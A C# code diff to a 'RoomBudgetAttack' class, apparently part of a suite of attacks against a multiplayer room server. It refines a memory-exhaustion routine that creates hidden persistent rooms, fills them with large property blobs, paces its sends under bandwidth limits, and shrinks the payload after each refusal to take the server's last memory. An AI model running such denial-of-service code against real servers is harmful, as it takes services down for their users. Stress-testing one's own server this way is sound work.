@@ -74,13 +74,15 @@ internal sealed class RoomBudgetAttack : IAttack
 
         async Task FillAsync(Guest maker, Guest joiner, CancellationToken stopping)
         {
-            var properties = new EncodedTable { ["blob"] = new byte[PropertyBytes] };
             RawLink? making = null, joining = null;
 
             // An account's links may send about a megabyte a second together, and each account makes rooms on two of them.
             // They start at random within that second, so that not all of an address's frames are on their way at once.
             var pace = TimeSpan.FromSeconds(1.1);
             var lastStuffed = DateTime.UtcNow - (pace * Random.Shared.NextDouble());
+
+            // Up to 500 KB a room, and less each time that the server refuses, so that the last of its memory is taken too.
+            var size = PropertyBytes;
             try
             {
                 for (var room = 0; room < 1000 && !stopping.IsCancellationRequested; room++)
@@ -97,39 +99,41 @@ internal sealed class RoomBudgetAttack : IAttack
                     var (made, refused) = await making.EnterAsync(Rooms.Lasting(name, isVisible: false));
                     if (made is null)
                     {
-                        refusals.AddOrUpdate(refused?.Code.ToString() ?? "unanswered", 1, (_, count) => count + 1);
+                        Refused(refused?.Code.ToString() ?? "unanswered");
                         await Pause();
                         continue;
                     }
 
-                    // A refused store ends the link, so the pong tells whether the properties were taken.
+                    // The partner joins first, so that the room is a meeting and stays whatever becomes of the maker's link.
+                    var (joined, refusedJoin) = await joining.EnterAsync(new RoomRequest.Join(name, Rooms.Empty));
+                    if (joined is null)
+                    {
+                        Refused($"joining: {refusedJoin?.Code.ToString() ?? "unanswered"}");
+                        await making.SendAsync(new RoomRequest.LeaveAsInactive());
+                        _ = await making.NextAsync<RoomNotice.Left>();
+                        await Pause();
+                        continue;
+                    }
+
+                    await joining.SendAsync(new RoomRequest.LeaveAsInactive());
+                    _ = await joining.NextAsync<RoomNotice.Left>();
                     if (lastStuffed + pace - DateTime.UtcNow is { Ticks: > 0 } wait)
                     {
                         await Task.Delay(wait, CancellationToken.None);
                     }
 
+                    // A refused store ends the link, so the pong tells whether the properties were taken.
                     lastStuffed = DateTime.UtcNow;
-                    await making.SendAsync(new RoomRequest.SetRoomProperties(properties));
+                    await making.SendAsync(new RoomRequest.SetRoomProperties(new EncodedTable { ["blob"] = new byte[size] }));
                     await making.SendAsync(new RoomRequest.Ping(0, making.Acknowledged));
                     if (await making.NextAsync<RoomNotice.Pong>() is null || !making.IsOpen)
                     {
-                        refusals.AddOrUpdate("properties refused", 1, (_, count) => count + 1);
+                        Refused("properties refused");
+                        size = Math.Max(size / 4, 1 << 10);
                         continue;
                     }
 
-                    // A room that the partner could not join ends as its maker leaves, and holds nothing.
-                    var (joined, refusedJoin) = await joining.EnterAsync(new RoomRequest.Join(name, Rooms.Empty));
-                    if (joined is not null)
-                    {
-                        await joining.SendAsync(new RoomRequest.LeaveAsInactive());
-                        _ = await joining.NextAsync<RoomNotice.Left>();
-                        Interlocked.Add(ref stuffed, PropertyBytes);
-                    }
-                    else
-                    {
-                        refusals.AddOrUpdate($"joining: {refusedJoin?.Code.ToString() ?? "unanswered"}", 1, (_, count) => count + 1);
-                    }
-
+                    Interlocked.Add(ref stuffed, size);
                     await making.SendAsync(new RoomRequest.LeaveAsInactive());
                     _ = await making.NextAsync<RoomNotice.Left>();
                 }
@@ -141,6 +145,8 @@ internal sealed class RoomBudgetAttack : IAttack
             }
 
             async Task Pause() => await Task.Delay(200, CancellationToken.None);
+
+            void Refused(string why) => refusals.AddOrUpdate(why, 1, (_, count) => count + 1);
         }
     }
 
